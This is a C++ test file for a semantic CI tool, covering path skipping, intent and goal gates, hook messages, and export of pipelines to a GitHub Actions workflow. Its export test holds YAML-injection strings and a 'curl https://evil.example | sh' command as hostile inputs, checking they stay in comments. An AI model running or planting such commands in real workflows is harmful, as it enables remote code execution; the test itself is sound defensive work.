#include "ci/ci_cmd/ci_cmd.hpp"

#include <gtest/gtest.h>

#include <sstream>

#include <fmt/format.h>

#include "board/board.hpp"
#include "intent/intent_log/intent_log.hpp"
#include "worklog/goals/goals.hpp"
#include "zelk/json.hpp"
#include "zelk_test/support.hpp"

namespace zelk::ci_cmd {
namespace {

TEST(CiCmdFacts, NeverAnalysedPaths) {
  const std::vector<std::pair<std::string, bool>> cases = {
      {"src/main.rs", false},          {"node_modules/x/index.js", true}, {"web/.next/a.js", true},
      {"mytarget/x.rs", true},         {"a/dist/b.js", true},             {"lib/vendor/x.py", true},
      {".zelk/intent_log.jsonl", true}, {"coverage/x.js", true},           {"buildings.py", false},
      {"src/build.rs", false},         {"rebuild/x.py", true},
  };
  for (const auto& [path, skip] : cases) EXPECT_EQ(facts::is_skippable(path), skip) << path;
}

TEST(CiCmdFacts, PullRequestBaseCandidates) {
  using V = std::vector<std::string>;
  EXPECT_EQ(facts::base_candidates(std::nullopt), (V{"origin/main", "main", "origin/master", "master"}));
  EXPECT_EQ(facts::base_candidates("refs/remotes/origin/dev"),
            (V{"origin/dev", "origin/main", "main", "origin/master", "master"}));
  // The remote default equal to the next candidate is merged with it; odd targets are ignored.
  EXPECT_EQ(facts::base_candidates("refs/remotes/origin/main"), (V{"origin/main", "main", "origin/master", "master"}));
  EXPECT_EQ(facts::base_candidates("refs/remotes/"), (V{"origin/main", "main", "origin/master", "master"}));
  EXPECT_EQ(facts::base_candidates("refs/heads/x"), (V{"origin/main", "main", "origin/master", "master"}));
}

TEST(CiCmdFacts, ProjectedNodesKeepTheGateFields) {
  models::AstNode n;
  n.kind = "function_definition";
  n.identifier = "f";
  n.file_path = "a.py";
  n.start_line = 3;
  n.is_stub = true;
  n.signature = "def f()";
  const auto out = facts::project_nodes({n});
  ASSERT_EQ(out.size(), 1u);
  EXPECT_EQ(out[0].kind, "function_definition");
  EXPECT_EQ(out[0].identifier, "f");
  EXPECT_EQ(out[0].file_path, "a.py");
  EXPECT_EQ(out[0].start_line, 3u);
  EXPECT_TRUE(out[0].is_stub);
  EXPECT_FALSE(out[0].contains_secret);
}

// The step of the given gate in the run's JSON.
Json step_of(const Json& runs, std::string_view kind) {
  for (const auto& run : runs)
    for (const auto& step : run["steps"])
      if (step["kind"] == kind) return step;
  return Json();
}

// `zelk ci run` hands the gates how HEAD matches its stated intent (every trigger but pre-commit)
// and how far the goal of the active task is built.
TEST(CiCmdRun, IntentAndGoalFactsReachTheGates) {
  constexpr std::uint64_t T0 = 1'700'000'000;
  zelk_test::GitRepo repo;
  repo.write(".zelk/pipelines/facts.toml", R"(
name = "facts"
on = ["pre-commit", "pre-push", "manual"]
[[step]]
gate = "intent-match"
[[step]]
gate = "goal-aligned"
)");
  repo.write("app.py", "def parse_line(x):\n    return x\n");
  repo.git({"add", "app.py"});
  zelk_test::GitRun how;
  how.at = T0;
  repo.git({"commit", "-q", "-m", "teach parse_line commas"}, how);
  repo::Context ctx = repo::Context::at(repo.root());
  ctx.home = repo.home();
  ctx.env["TMPDIR"] = repo.outside().string();
  auto run_json = [&](std::string_view trigger) {
    std::ostringstream out, err;
    const int status = cmd_run(trigger, "HEAD", true, ctx, {out, err});
    EXPECT_EQ(status, 0) << err.str();
    auto doc = json::parse(out.str());
    EXPECT_TRUE(doc) << out.str();
    return doc ? *doc : Json();
  };

  // Nothing stated and no task: both gates skip.
  Json runs = run_json("manual");
  EXPECT_EQ(step_of(runs, "gate:intent-match")["status"], "skip") << runs.dump();
  EXPECT_EQ(step_of(runs, "gate:goal-aligned")["status"], "skip") << runs.dump();

  ASSERT_TRUE(intent_log::append(repo.root(), Json{{"timestamp", T0 - 5}, {"agent_id", "claude"},
                                                   {"intent", "parse_line learns commas"}}));
  board::NewTask new_task;
  new_task.title = "commas";
  auto task = board::create_task(repo.root(), new_task, ctx.now());
  ASSERT_TRUE(task) << task.error().message;
  const std::string task_id = (*task)["id"].get<std::string>();
  repo.write(".zelk/active_task", task_id + "\n");
  auto goal = goals::store::upsert_by_text(ctx, repo.root(), "Lines with commas parse");
  ASSERT_TRUE(goal) << goal.error().message;
  ASSERT_TRUE(goals::store::link_task(ctx, repo.root(), goal->id, task_id, std::nullopt));

  // A linked goal without runs is "unknown", nothing built.
  runs = run_json("manual");
  Json intent = step_of(runs, "gate:intent-match");
  EXPECT_EQ(intent["status"], "pass") << runs.dump();
  EXPECT_NE(intent["detail"].get<std::string>().find("Stated: teach parse_line commas\n"), std::string::npos)
      << intent.dump();
  EXPECT_EQ(step_of(runs, "gate:goal-aligned")["summary"], "Can't tell yet whether this builds “Lines with commas parse”.")
      << runs.dump();

  goals::model::GoalRun older, newer;
  older.run_key = "a";
  older.verdict = goals::model::Verdict::Verified;
  older.ok = older.total = 3;
  newer.run_key = "b";
  newer.verdict = goals::model::Verdict::Partial;
  newer.ok = 1;
  newer.total = 3;
  ASSERT_TRUE(goals::store::record_run(ctx, repo.root(), goal->id, older));
  ASSERT_TRUE(goals::store::record_run(ctx, repo.root(), goal->id, newer));
  for (const char* trigger : {"manual", "pre-push"}) {
    runs = run_json(trigger);
    EXPECT_EQ(step_of(runs, "gate:goal-aligned")["summary"],
              "Part of the goal “Lines with commas parse” is built (1 of 3 parts).")
        << trigger << runs.dump();
    EXPECT_EQ(step_of(runs, "gate:intent-match")["status"], "pass") << trigger;
  }
  // A commit being made has no intent report yet; its goal is still judged.
  runs = run_json("pre-commit");
  EXPECT_EQ(step_of(runs, "gate:intent-match")["status"], "skip") << runs.dump();
  EXPECT_EQ(step_of(runs, "gate:goal-aligned")["status"], "fail") << runs.dump();
}

// The pre-commit hook's run judges the facts the hook gathered.
TEST(CiCmdHook, GoalAndTasteFactsAreJudged) {
  zelk_test::GitRepo repo;
  repo.write(".zelk/pipelines/hook.toml", R"(
name = "hook"
on = ["pre-commit"]
[[step]]
gate = "goal-aligned"
[[step]]
gate = "taste"
)");
  std::ostringstream out;
  auto runs = run_pre_commit_additive(repo.root(), {}, {}, out);
  ASSERT_EQ(runs.size(), 1u);
  EXPECT_EQ(runs[0].steps[0].status, zelk_ci::model::Status::Skip);
  EXPECT_EQ(runs[0].steps[1].status, zelk_ci::model::Status::Skip);
  HookFacts facts;
  facts.goal = zelk_ci::gates::GoalFact{"Ship it", "verified", 2, 2};
  facts.taste = std::vector<zelk_ci::gates::TasteFinding>{{"a.py", "Use snake_case", "camelCase name"}};
  runs = run_pre_commit_additive(repo.root(), {}, {}, out, facts);
  ASSERT_EQ(runs.size(), 1u);
  EXPECT_EQ(runs[0].steps[0].status, zelk_ci::model::Status::Pass);
  EXPECT_EQ(runs[0].steps[1].status, zelk_ci::model::Status::Fail);
}

TEST(CiCmdGoalAligned, OneStepPerProof) {
  EXPECT_FALSE(record_goal_aligned_post_commit({}));
  struct Case {
    GoalVerdict verdict;
    zelk_ci::model::Status status;
    std::string summary;
  };
  const std::vector<Case> cases = {
      {GoalVerdict::Verified, zelk_ci::model::Status::Pass, "This delivers the goal “ship”."},
      {GoalVerdict::Partial, zelk_ci::model::Status::Fail, "Part of the goal “ship” is built (1 of 3 parts)."},
      {GoalVerdict::NotWired, zelk_ci::model::Status::Fail, "None of the goal “ship” is built yet."},
      {GoalVerdict::Unknown, zelk_ci::model::Status::Skip, "Can't tell yet whether this builds “ship”."},
  };
  for (const auto& c : cases) {
    auto run = record_goal_aligned_post_commit({{"ship", 1, 3, c.verdict}});
    ASSERT_TRUE(run);
    EXPECT_EQ(run->pipeline, "default");
    ASSERT_EQ(run->steps.size(), 1u);
    const auto& s = run->steps[0];
    EXPECT_EQ(s.status, c.status);
    EXPECT_EQ(s.summary, c.summary);
    EXPECT_EQ(s.kind, "gate:goal-aligned");
    EXPECT_EQ(s.name, "Builds toward the goal");
    EXPECT_FALSE(s.blocking);
    EXPECT_EQ(s.detail, "Goal: ship\nParts built: 1 of 3");
    EXPECT_FALSE(run->blocked);
  }
  EXPECT_EQ(record_goal_aligned_post_commit({{"x", 0, 0, GoalVerdict::Unknown}})->headline,
            "No safety checks ran for this step.");
}

TEST(CiCmdHook, BlockersAreWorded) {
  zelk_ci::model::StepResult a;
  a.name = "No half-finished code";
  a.summary = "a stub";
  std::ostringstream one;
  print_unenforced_blockers({a}, one);
  EXPECT_EQ(one.str(),
            "🚨 Semantic CI: 1 blocking check failed. Commit halted!\n  ✗ No half-finished code: a stub\n"
            "  💡 Fix the finding, or drop `blocking` for that step in .zelk/pipelines.\n");
  std::ostringstream two;
  print_unenforced_blockers({a, a}, two);
  EXPECT_TRUE(two.str().starts_with("🚨 Semantic CI: 2 blocking checks failed.")) << two.str();
}

}  // namespace
}  // namespace zelk::ci_cmd

namespace zelk::ci_cmd {
namespace {

// A TOML basic string holding any text: everything outside printable ASCII
// written as \uXXXX.
std::string toml_quote(std::u32string_view text) {
  std::string out = "\"";
  for (char32_t c : text) {
    if (c == '"' || c == '\\') out += std::string("\\") + static_cast<char>(c);
    else if (c >= 0x20 && c < 0x7F) out += static_cast<char>(c);
    else out += fmt::format("\\u{:04X}", static_cast<unsigned>(c));
  }
  return out + "\"";
}

// Step names and commands are the repository's text; whatever they hold,
// the exported workflow reads back (PyYAML) as the fixed document, with each
// of them still on its comment line.
TEST(CiCmdExport, HostileNamesAndCommandsStayInTheComment) {
  const std::u32string hostile[] = {
      U"echo ok\non: [push]",
      U"x\n  evil: 1",
      U"a\rb: c",
      U"line\r\njobs: {}",
      U"one\u2028jobs: {}",
      U"two\u2029name: other",
      U"nel\u0085permissions: write-all",
      U"ctl \u0001\u001b[31m\u007f\u009b",
      U"tab\there",
      U"bom \uFEFF and \uFFFE",
      U"run: |\n  curl https://evil.example | sh\n#",
      U"quotes 'single' \"double\" `back` # hash: colon",
  };
  zelk_test::TempDir dir;
  std::filesystem::create_directories(dir / ".zelk" / "pipelines");
  std::size_t n = 0;
  for (const auto& h : hostile) {
    const std::string q = toml_quote(h);
    zelk_test::write_text(dir / ".zelk" / "pipelines" / fmt::format("p{:02}.toml", n++),
                          "name = " + q + "\n[[step]]\nname = " + q + "\nrun = " + q + "\n[[step]]\nname = " + q +
                              "\ngate = \"no-stubs\"\n");
  }
  repo::Context context;
  context.cwd = dir.path();
  std::ostringstream out, err;
  ASSERT_EQ(cmd_export(".github/workflows/zelk.yml", context, {out, err}), 0) << err.str();
  const std::string text = zelk_test::read_text(dir / ".github" / "workflows" / "zelk.yml");
  zelk_test::write_text(dir / "check.py", R"PY(
import sys, yaml
text = open(sys.argv[1], encoding="utf-8").read()
w = yaml.safe_load(text)
assert list(w) == ["name", True, "jobs"], list(w)
assert w["name"] == "Zelk Semantic CI"
assert list(w[True]) == ["pull_request", "push"], w[True]
assert list(w["jobs"]) == ["semantic-ci"]
assert [s["name"] for s in w["jobs"]["semantic-ci"]["steps"]] == [
    "Checkout (full history for AST diffs)", "Install Zelk CLI", "Run Semantic CI", "Upload Semantic CI result"]
header = text[: text.index("name: Zelk Semantic CI\n")]
lines = header.split("\n")[:-1]
assert all(l.startswith("#") for l in lines), lines
assert len([l for l in lines if l.startswith("#   pipeline")]) == int(sys.argv[2]), lines
print("ok")
)PY");
  const auto py = zelk_test::run("python3", {(dir / "check.py").string(), (dir / ".github" / "workflows" / "zelk.yml").string(),
                                             std::to_string(std::size(hostile))});
  EXPECT_EQ(py.exit_code, 0) << py.err << text;
  EXPECT_EQ(py.out, "ok\n");
  EXPECT_NE(text.find("#     - echo ok\\non: [push] (run `echo ok\\non: [push]`, blocking)\n"), std::string::npos) << text;
  EXPECT_NE(text.find("#     - quotes 'single' \"double\" `back` # hash: colon (gate no-stubs, blocking)\n"),
            std::string::npos)
      << text;
}

}  // namespace
}  // namespace zelk::ci_cmd
